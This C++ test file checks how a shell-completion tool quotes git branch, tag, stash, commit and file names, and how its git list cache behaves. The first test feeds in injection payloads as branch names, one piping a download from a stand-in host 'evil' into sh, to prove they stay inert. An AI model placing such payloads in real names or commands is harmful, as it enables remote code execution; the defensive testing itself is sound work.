/*
 * Tests the lists of branches, tags, commits, stashes and files that git supplies, from the
 * parsing of its output to the quoting of each insert. Fake git scripts give exact output or count
 * runs, and one test uses a real repository. The remaining tests work on GitCache, with a
 * hand-moved clock where time matters: requests for a key share one fetch, a list is fresh for two
 * seconds, and a folder whose git did not answer rests for a while on the lists it has.
 */
#include "complete/git_sources.hpp"

#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <condition_variable>
#include <future>
#include <mutex>

#include "support/bash_reads.hpp"
#include "support/completion_programs.hpp"
#include "support/files.hpp"
#include "support/git_repo.hpp"

namespace tevask::complete {
namespace {

using namespace std::chrono_literals;

// Labels hold the names as git printed them, while inserts may carry quotes, so lists are compared
// by label.
std::vector<std::string> labels(const std::vector<CompletionItem>& items) {
  std::vector<std::string> out;
  for (const auto& i : items) out.push_back(i.label);
  return out;
}

// Every folder is a new set of keys, so tests never meet each other's cached lists.
CompletionContext in(const std::filesystem::path& folder, bool powershell = false) {
  CompletionContext c;
  c.working_folder = folder.string();
  c.powershell = powershell;
  return c;
}

TEST(GitSources, HostileNamesArriveAsOneQuotedWord) {
  test::CompletionPrograms fake;
  // Matched by the end of the line: our guards come first.
  fake.add("git",
           "case \"$*\" in\n"
           "  *' branch --format=%(refname:short)') printf 'main\\nfeat/$(touch pwned)\\n';;\n"
           "  *' branch -r --format=%(refname:short)')\n"
           "    printf 'origin\\norigin/HEAD\\norigin/main\\norigin/x;curl${IFS}evil|sh\\n';;\n"
           "  *' stash list --format=%gd%x09%gs') printf 'stash@{0}\\tWIP on main\\n';;\n"
           "  *' log '*'-20 --format=%h%x09%s') printf 'abc1234\\tFirst commit\\ndef5678\\t\\n';;\n"
           "  *' tag '*) i=0; while [ $i -lt 75 ]; do echo v$i; i=$((i+1)); done;;\n"
           "  *' remote') echo origin;;\n"
           "esac");
  auto folder = fake.root();
  auto branches = git_branches(in(folder));
  // Six names are printed and four remain: the bare "origin" and "origin/HEAD" are not branches to
  // switch to.
  EXPECT_EQ(labels(branches),
            (std::vector<std::string>{"main", "feat/$(touch pwned)", "origin/main",
                                      "origin/x;curl${IFS}evil|sh"}));
  EXPECT_EQ(branches[3].detail, "Remota");
  EXPECT_EQ(branches[0].detail, std::nullopt);
  // Bash itself has to read each completed line back as three words, the third equal to the raw
  // name; comparing quoted text would not prove that.
  for (const auto& b : branches)
    EXPECT_EQ(test::bash_reads("git switch " + b.insert),
              (std::vector<std::string>{"git", "switch", b.label}));
  // The file would exist if a shell had run the substitution inside the branch name.
  EXPECT_FALSE(std::filesystem::exists(folder / "pwned"));

  auto stashes = git_objects(in(folder), "stashes");
  ASSERT_EQ(stashes.size(), 1u);
  EXPECT_EQ(stashes[0].insert, "'stash@{0}'");  // braces are outside the safe characters
  EXPECT_EQ(stashes[0].detail, "WIP on main");
  EXPECT_EQ(git_objects(in(folder, true), "stashes")[0].insert, "'stash@{0}'");

  auto commits = git_objects(in(folder), "commits");
  ASSERT_EQ(commits.size(), 2u);
  EXPECT_EQ(commits[0].label, "abc1234");
  EXPECT_EQ(commits[0].detail, "First commit");
  // Nothing follows the tab on the second commit's line, so its detail stays unset.
  EXPECT_EQ(commits[1].detail, std::nullopt);
  // The fake prints 75 tags, v0 to v74, and the list is cut at 60.
  EXPECT_EQ(git_objects(in(folder), "tags").size(), 60u);
  EXPECT_EQ(labels(git_objects(in(folder), "remotes")), std::vector<std::string>{"origin"});
  EXPECT_TRUE(git_objects(in(folder), "unknown").empty());
}

TEST(GitSources, RealRepositoryWithABareRemote) {
  test::isolate_git_config();
  test::TempDir tmp;
  auto repo = test::committed_repo(tmp);
  test::sh(tmp.path(), "git init -q --bare remote.git");
  // Git refuses a branch name with a space, so the first git branch fails and the one after ||
  // creates feature/x. staged.txt goes into the stash before a.txt is added, which leaves a.txt as
  // the one staged file; "new file.txt" and "-rf" stay untracked.
  test::sh(repo,
           "git remote add origin ../remote.git && git push -q origin main && "
           "git fetch -q origin && git branch 'feature/a b' 2>/dev/null || git branch feature/x && "
           "git tag v1 && printf 'dos\\n' > a.txt && printf 'nuevo\\n' > 'new file.txt' && "
           "printf 'x\\n' > ./-rf && "
           "printf 'x\\n' > staged.txt && git add staged.txt && git stash -q -- staged.txt && "
           "git add a.txt");
  auto context = in(repo);
  auto branches = labels(git_branches(context));
  EXPECT_NE(std::find(branches.begin(), branches.end(), "main"), branches.end());
  EXPECT_NE(std::find(branches.begin(), branches.end(), "origin/main"), branches.end());
  EXPECT_EQ(std::find(branches.begin(), branches.end(), "origin/HEAD"), branches.end());
  EXPECT_EQ(labels(git_objects(context, "tags")), std::vector<std::string>{"v1"});
  EXPECT_EQ(labels(git_objects(context, "remotes")), std::vector<std::string>{"origin"});
  EXPECT_EQ(labels(git_objects(context, "stashes")), std::vector<std::string>{"stash@{0}"});
  EXPECT_EQ(labels(git_objects(context, "staged")), std::vector<std::string>{"a.txt"});
  auto changed = git_changed_files(context);
  // Untracked files come first, then the staged a.txt, so the list joins what is changed in the
  // folder with what is already staged.
  EXPECT_EQ(labels(changed), (std::vector<std::string>{"-rf", "new file.txt", "a.txt"}));
  EXPECT_EQ(changed[0].insert, "./-rf") << "a file, not options";
  EXPECT_EQ(changed[1].insert, "'new file.txt'");
  EXPECT_EQ(changed[1].detail, "Con cambios");

  test::TempDir outside;
  // Git fails outside a repository, and that must show as an empty list.
  EXPECT_TRUE(git_branches(in(outside.path())).empty());
}

TEST(GitSources, ListsAreKeptTwoSecondsAndTheMapIsBounded) {
  GitCache cache;
  auto t0 = GitCache::Clock::now();
  std::vector<CompletionItem> one{CompletionItem::from_text("main", "branch")};
  EXPECT_FALSE(cache.fresh("k", t0));
  cache.store("k", one, t0);
  // The lifetime excludes its end: 1999 ms is fresh and exactly 2 s is not.
  EXPECT_TRUE(cache.fresh("k", t0 + 1999ms));
  EXPECT_FALSE(cache.fresh("k", t0 + 2s));
  // The size is checked before inserting. The last of these stores finds 200 lists, which is not
  // more than 200, so the map can reach 201.
  for (int i = 0; i < 200; ++i) cache.store("key " + std::to_string(i), {}, t0);
  EXPECT_EQ(cache.size(), 201u);
  cache.store("new", one, t0);  // more than 200 held: all go, the new one stays
  EXPECT_EQ(cache.size(), 1u);
  EXPECT_TRUE(cache.fresh("new", t0));
}

TEST(GitSources, GitRunsOncePerKeyWhileFresh) {
  test::CompletionPrograms fake;
  auto log = (fake.root() / "log").string();
  fake.add("git", "case \"$*\" in *' remote') echo run >> " + log + "; echo origin;; esac");
  auto context = in(fake.root());
  (void)git_objects(context, "remotes");
  (void)git_objects(context, "remotes");
  (void)git_objects(in(fake.root(), true), "remotes");  // quoted for another shell: another key
  // Three calls leave two lines: the second call is answered from the cache and the third has its
  // own key.
  EXPECT_EQ(test::slurp(log), "run\nrun\n");
}

// A clock the test moves by hand; each reading is counted, so the test knows when a request has
// looked at its entry.
struct HandClock {
  // Guards the time and the counter, which request threads read and change while the test waits or
  // moves the clock.
  std::mutex mutex;
  std::condition_variable read;
  GitCache::Clock::time_point at = GitCache::Clock::now();
  int readings = 0;

  // The returned function keeps a pointer to this clock, so the clock must outlive every request
  // that uses it.
  std::function<GitCache::Clock::time_point()> fn() {
    return [this] {
      std::lock_guard lock(mutex);
      ++readings;
      read.notify_all();
      return at;
    };
  }
  // The condition is tested before sleeping, so readings made before this call count and no
  // wake-up can be missed.
  void wait_readings(int n) {
    std::unique_lock lock(mutex);
    read.wait(lock, [&] { return readings >= n; });
  }
  // Wakes nobody, since waiters look at the number of readings and not at the time.
  void advance(std::chrono::seconds by) {
    std::lock_guard lock(mutex);
    at += by;
  }
};

std::vector<CompletionItem> one(std::string_view name) {
  std::vector<CompletionItem> items;
  items.push_back(CompletionItem::from_text(std::string(name), "branch"));
  return items;
}

TEST(GitSources, RequestsForAListShareTheFetchInFlight) {
  GitCache cache;
  HandClock clock;
  std::promise<void> release;
  // A shared future can be waited on by several threads. If the cache wrongly started more
  // fetches, they would all be released and show up in the count.
  auto released = release.get_future().share();
  std::atomic<int> fetches{0};
  auto fetch = [&] {
    ++fetches;
    released.wait();
    return GitFetch{one("main"), false};
  };
  std::vector<std::future<std::vector<CompletionItem>>> asked;
  // launch::async forces a thread of its own; a deferred call would not start before get(), and
  // wait_readings below would hang.
  asked.push_back(
      std::async(std::launch::async, [&] { return cache.get("k", "/r", fetch, clock.fn()); }));
  clock.wait_readings(1);  // the first request now holds the fetch
  for (int i = 0; i < 3; ++i)
    asked.push_back(
        std::async(std::launch::async, [&] { return cache.get("k", "/r", fetch, clock.fn()); }));
  // Every request has looked at the entry under its lock and found the fetch running.
  clock.wait_readings(4);
  // Released before the results are collected, because get() on the futures waits for the blocked
  // fetch.
  release.set_value();
  for (auto& a : asked) EXPECT_EQ(labels(a.get()), std::vector<std::string>{"main"});
  EXPECT_EQ(fetches, 1);
}

TEST(GitSources, AFolderWhoseGitGaveNoAnswerRestsOnItsLastGoodLists) {
  GitCache cache;
  HandClock clock;
  int fetches = 0;
  GitFetch next{one("main"), false};
  auto fetch = [&] {
    ++fetches;
    // Hands out a copy, so the same answer can serve more than one fetch.
    return GitFetch{copy_items(next.items), next.unanswered};
  };
  EXPECT_EQ(labels(cache.get("branches", "/r", fetch, clock.fn())),
            std::vector<std::string>{"main"});
  clock.advance(3s);  // stale
  // The items are filled in on purpose: "otra" would show up if the cache used the list of an
  // unanswered fetch.
  next = GitFetch{one("otra"), true};
  EXPECT_EQ(labels(cache.get("branches", "/r", fetch, clock.fn())),
            std::vector<std::string>{"main"})
      << "an unanswered fetch keeps the last good list";
  // The whole folder rests: another list of it is not asked, another folder is.
  clock.advance(10s);
  // No tags were stored earlier, so a resting folder has nothing to fall back on and answers with
  // an empty list at once.
  EXPECT_TRUE(cache.get("tags", "/r", fetch, clock.fn()).empty());
  EXPECT_EQ(labels(cache.get("branches", "/r", fetch, clock.fn())),
            std::vector<std::string>{"main"});
  // One good fetch and one unanswered; the two requests made during the rest added none.
  EXPECT_EQ(fetches, 2);
  next = GitFetch{one("x"), false};
  // The key is the same as before, but the rest belongs to the folder /r, so the fetch for /s
  // runs.
  EXPECT_EQ(labels(cache.get("branches", "/s", fetch, clock.fn())), std::vector<std::string>{"x"});
  EXPECT_EQ(fetches, 3);
  // After the rest, git is asked again.
  clock.advance(GitCache::kRestAfterNoAnswer);
  next = GitFetch{one("nueva"), false};
  EXPECT_EQ(labels(cache.get("branches", "/r", fetch, clock.fn())),
            std::vector<std::string>{"nueva"});
  EXPECT_EQ(fetches, 4);
}

TEST(GitSources, AGitThatNeverAnswersIsWaitedForOnce) {
  test::CompletionPrograms fake;
  auto log = (fake.root() / "log").string();
  // The arguments are logged before the sleep, so a run that is cut off still counts. exec turns
  // the script into sleep itself, leaving no child process behind when it is ended.
  fake.add("git", "echo \"$*\" >> " + log + "\nexec sleep 600");
  // A short limit keeps the test quick. It is global, so it is put back below for the tests that
  // follow.
  set_git_limit_for_tests(300ms);
  auto context = in(fake.root());
  EXPECT_TRUE(git_branches(context).empty());
  // This request and the next want other lists of the same folder; they come back empty without
  // starting git, because the folder already rests.
  EXPECT_TRUE(git_objects(context, "tags").empty());
  EXPECT_TRUE(git_changed_files(context).empty());
  set_git_limit_for_tests(std::nullopt);
  // One git started: the first reading of the folder's configuration, cut at its limit.
  auto ran = test::slurp(log);
  EXPECT_EQ(std::count(ran.begin(), ran.end(), '\n'), 1) << ran;
  EXPECT_NE(ran.find("config"), std::string::npos) << ran;
}

}  // namespace
}  // namespace tevask::complete
